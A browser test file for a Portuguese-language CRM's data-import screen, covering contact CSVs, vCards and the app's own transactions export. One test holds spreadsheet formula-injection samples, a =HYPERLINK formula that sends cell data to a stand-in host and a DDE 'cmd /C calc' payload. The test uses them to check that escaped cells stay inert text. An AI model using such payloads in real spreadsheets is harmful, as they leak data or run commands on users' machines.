// Browser tests of the Importar dados screen with the files people bring first: a Google Contacts
// CSV, an Outlook CSV in Windows-1252, a phone's vCards with several numbers, and our own
// export's transactions.csv (also with cells it wrote as text), each picked, imported and read back
// from the CRM or Finanças.
//
//   node --test e2e/importar_contatos.test.mjs     (the executable must embed the built page)
import assert from "node:assert/strict";
import fs from "node:fs";
import path from "node:path";
import { after, before, describe, test } from "node:test";
import { invoke as invoke_in, root, screen_checks, screen_start, screen_stop } from "./page.mjs";

let s;
const page = () => s.t.page;
const { until } = screen_checks("IMPORTAR_SHOTS", page);
const invoke = (cmd, args) => invoke_in(page(), cmd, args);
const text_of = (loc) => loc.innerText().catch(() => "");
const main = () => page().getByRole("region", { name: "Importação" });
const bar = () => page().getByRole("region", { name: "Resumo" });
const shows = (loc, text, what = text) => until(async () => (await text_of(loc)).includes(text), what);
const fixture = (name) => fs.readFileSync(path.join(root, "tests/fixtures/import", name));

/** Picks a file through the drop area's "escolha no computador". */
async function pick(name, data) {
  const chooser = page().waitForEvent("filechooser");
  await page().getByRole("button", { name: "escolha no computador" }).click();
  await (await chooser).setFiles({ name, mimeType: "application/octet-stream", buffer: Buffer.from(data) });
}

/** Imports the file on screen and waits for the screen to be ready for the next one. */
async function import_shown(summary) {
  await shows(bar(), summary);
  await bar().getByRole("button", { name: "Importar" }).click();
  await shows(main().getByRole("region", { name: "Resultado" }), "Importado:");
  await shows(main().locator("h2").first(), "Trazer o que você já tem");
}

async function contact(name) {
  const all = await invoke("crm_contacts", { scope: "personal" });
  return all.find((c) => c.name === name);
}

before(async () => {
  s = await screen_start("/importar");
});

after(async () => {
  await screen_stop(s);
});

describe("contacts from address books", () => {
  test("a Google Contacts CSV gives whole names, e-mails, sites and the mobile", async () => {
    await pick("contacts.csv", fixture("google_contacts.csv"));
    await shows(main().locator("h2").first(), "Planilha de contatos · contacts.csv");
    await import_shown("Vão entrar 3 empresas novas, 3 pessoas.");
    const companies = await invoke("crm_companies", { scope: "personal" });
    const studio = companies.find((c) => c.name === "Estúdio Lima");
    assert.equal(studio?.site, "https://estudiolima.com.br");
    const ana = await contact("Ana Carolina Ribeiro Lima");
    assert.deepEqual([ana?.email, ana?.phone, ana?.role], ["ana@estudiolima.com.br", "+55 11 98765-4321", "Sócia"]);
    assert.equal(ana?.notes, "Telefone (Work): +55 11 3333-4444\nE-mail (Home): ana.lima@gmail.com");
  });

  test("an Outlook CSV in Windows-1252 gives the accents, the job title and the mobile", async () => {
    await pick("outlook.csv", fixture("outlook_contacts.csv"));
    await shows(main().locator("h2").first(), "Planilha de contatos · outlook.csv");
    await import_shown("Vão entrar 2 empresas novas, 2 pessoas.");
    const marcia = await contact("Márcia Helena Albuquerque");
    assert.deepEqual([marcia?.role, marcia?.email, marcia?.phone], ["Sócia-gerente", "marcia@albuquerque.com.br", "(11) 97000-3000"]);
    const joao = await contact("João Pereira");
    assert.deepEqual([joao?.phone, joao?.notes], ["(21) 2500-0000", "Telefone (Home Phone): (21) 2600-0000"]);
  });

  test("a phone's vCards keep every number: the mobile as the phone, the others in the notes", async () => {
    const cards = [
      "BEGIN:VCARD",
      "VERSION:3.0",
      "FN:Rita Moraes",
      "TEL;TYPE=HOME:+55 31 3222-0000",
      "TEL;TYPE=CELL:+55 31 99111-2222",
      "EMAIL;TYPE=INTERNET:rita@moraes.com",
      "EMAIL;TYPE=INTERNET,HOME:rita@gmail.com",
      "END:VCARD",
      "",
    ].join("\r\n");
    await pick("agenda.vcf", cards);
    await import_shown("Vão entrar 1 empresa nova, 1 pessoa.");
    const rita = await contact("Rita Moraes");
    assert.deepEqual([rita?.phone, rita?.email, rita?.notes], ["+55 31 99111-2222", "rita@moraes.com", "Telefone (home): +55 31 3222-0000\nE-mail (home): rita@gmail.com"]);
  });
});

describe("contacts in more shapes, and who is offered as the same", () => {
  test("an Outlook CSV with Portuguese headers keeps the whole name and the notes; an iPhone vCard its note, labels and company card", async () => {
    await pick("outlook-pt.csv", fixture("outlook_contatos_pt.csv"));
    await import_shown("Vão entrar 2 empresas novas, 2 pessoas.");
    const companies = await invoke("crm_companies", { scope: "personal" });
    const notes = (name) => companies.find((c) => c.name === name)?.notes;
    assert.deepEqual([notes("Márcia Assunção"), notes("José Antônio Brandão")], ["Cliente do site; prefere WhatsApp", "Indicado pela Márcia"]);
    const jose = await contact("José Antônio Brandão");
    assert.deepEqual([jose?.email, jose?.phone, jose?.role], ["jose@brandaoadvocacia.com.br", "(21) 3222-0000", "Advogado"]);

    await pick("iphone.vcf", fixture("iphone_contatos.vcf"));
    await import_shown("Vão entrar 2 empresas novas, 1 pessoa.");
    const ana = await contact("Ana Souza Prado");
    assert.equal(ana?.notes, "Prefere contato por e-mail, nunca antes das 10h.\nAniversário: 12/05\nTelefone (Escritório): +55 11 3030-0002\nTelefone (homefax): +55 11 3030-0003");
    const padaria = (await invoke("crm_companies", { scope: "personal" })).find((c) => c.name === "Padaria Pão Quente");
    assert.equal(padaria?.phone, "+55 11 3222-1111");
    assert.equal(await contact("Padaria Pão Quente"), undefined);
  });

  test("people at one personal mailbox service are not offered as one; a name that begins another is offered, not chosen", async () => {
    await pick("paula.csv", "Nome;E-mail\r\nPaula Reis;paula.reis@hotmail.com.br\r\n");
    await import_shown("Vão entrar 1 empresa nova, 1 pessoa.");
    await pick("amigos.csv", "Nome;E-mail\r\nCarla Dias;carla.dias@hotmail.com.br\r\nMárcia Assunção Lima;marcia.lima@outlook.com.br\r\n");
    await shows(main(), "Parecidas com o que você já tem · 1");
    const offered = main().getByRole("region", { name: "Parecidas com o que você já tem" });
    assert.match(await text_of(offered), /Márcia Assunção Lima[\s\S]*Parece Márcia Assunção, do CRM \(nome parecido\)/);
    assert.equal(await offered.getByRole("radio", { name: "Criar outra" }).getAttribute("aria-checked"), "true");
    await import_shown("Vão entrar 2 empresas novas, 2 pessoas.");
    const companies = await invoke("crm_companies", { scope: "personal" });
    assert.ok(["Carla Dias", "Márcia Assunção Lima", "Márcia Assunção"].every((n) => companies.some((c) => c.name === n)));
  });
});

describe("our own export read back", () => {
  test("transactions.csv comes back in cents, with its direction, days and categories", async () => {
    await pick("transactions.csv", fixture("transactions.csv"));
    await shows(main().locator("h2").first(), "Planilha de finanças · transactions.csv");
    await import_shown("até 4 lançamentos");
    const rows = await invoke("finance_list", { scope: "personal", from: "2025-01-01", to: "2025-12-31" });
    const got = rows
      .map((r) => [r.description, r.kind, r.amount, r.due, r.paid_at ?? r.paidAt ?? null, r.category])
      .sort((a, b) => a[3].localeCompare(b[3]));
    assert.deepEqual(got, [
      ["Aluguel do escritório", "out", 250000, "2025-02-05", "2025-02-05", "Moradia"],
      ["Projeto site ACME", "in", 120000, "2025-02-10", "2025-02-08", "Serviços"],
      ["Pix recebido, João", "in", 4550, "2025-02-12", "2025-02-12", ""],
      ["Internet", "out", 9990, "2025-03-05", null, "Contas"],
    ]);
  });

  test("text cells the export wrote as text (a formula, a sign, an @) come back as they were typed", async () => {
    // As the full export writes them: a leading "'" keeps a spreadsheet from running the cell.
    const csv =
      "\uFEFFid,scope,kind,description,category,account,amount,due,paid_at,notes,import_key,created_at,updated_at\r\n" +
      `9,personal,in,"'=HYPERLINK(""http://x/?""&B3,""Abrir"")",'@SUM(A1:A9),Itaú,5000,2025-04-10,,'+cmd|' /C calc'!A0,,2025-04-01T10:00:00.000Z,2025-04-01T10:00:00.000Z\r\n` +
      "10,personal,out,'-10 de desconto,''=já com aspa,Itaú,700,2025-04-11,,,,2025-04-01T10:00:00.000Z,2025-04-01T10:00:00.000Z\r\n";
    await pick("transactions.csv", csv);
    await import_shown("até 2 lançamentos");
    const rows = await invoke("finance_list", { scope: "personal", from: "2025-04-01", to: "2025-04-30" });
    const got = rows.map((r) => [r.description, r.category]).sort((a, b) => a[0].localeCompare(b[0]));
    assert.deepEqual(got, [
      ["-10 de desconto", "'=já com aspa"],
      ['=HYPERLINK("http://x/?"&B3,"Abrir")', "@SUM(A1:A9)"],
    ]);
  });
});
